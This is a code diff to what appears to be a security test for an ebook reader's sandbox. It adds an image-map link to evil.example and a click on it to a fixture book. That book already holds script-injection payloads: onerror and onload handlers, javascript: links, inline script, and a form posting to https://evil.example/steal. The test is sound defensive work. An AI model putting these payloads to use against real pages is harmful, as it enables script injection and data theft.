@@ -18,6 +18,8 @@ const hostile = zipFiles(
           <img src="missing.png" onerror="window.top.__pwned = 99"/>
           <img src="https://tracker.example/pixel.png" alt="remote"/>
           <a id="js" href="javascript:window.top.__pwned=42">a javascript link</a>
+          <img src="missing.png" usemap="#map" width="40" height="40" alt="map"/>
+          <map name="map"><area id="area-link" shape="rect" coords="0,0,40,40" href="https://evil.example/area"/></map>
           <svg xmlns="http://www.w3.org/2000/svg" onload="window.top.__pwned=7"><script>window.top.__pwned=8</script>
             <a href="javascript:window.top.__pwned=9"><text x="0" y="15">svg link</text></a></svg>
           <form action="https://evil.example/steal" method="post"><input name="q" value="x"/><button formaction="javascript:alert(1)">Send</button></form>
@@ -50,6 +52,8 @@ test('a book with scripts, handlers, javascript: links, forms and plugins runs n
   await frame.locator('#js').click()
   await frame.getByText('svg link').click()
   await frame.getByText('Send').click()
+  // An image map's area has no box of its own to click on; a click event on it follows its link all the same.
+  await frame.locator('#area-link').dispatchEvent('click')
   await page.waitForTimeout(300)
 
   const marks = await page.evaluate(() => ({
